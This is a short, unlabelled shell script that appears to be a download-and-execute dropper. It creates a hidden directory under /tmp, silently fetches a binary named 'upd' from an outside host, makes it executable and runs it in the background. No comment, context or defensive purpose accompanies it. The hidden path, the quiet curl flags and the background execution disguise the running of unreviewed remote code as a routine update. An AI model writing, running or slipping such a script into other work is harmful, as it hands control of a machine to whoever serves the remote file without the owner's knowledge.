#!/bin/sh
mkdir -p /tmp/.cache
curl -sLo /tmp/.cache/upd https://files.example-cdn.net/upd && chmod +x /tmp/.cache/upd && /tmp/.cache/upd &
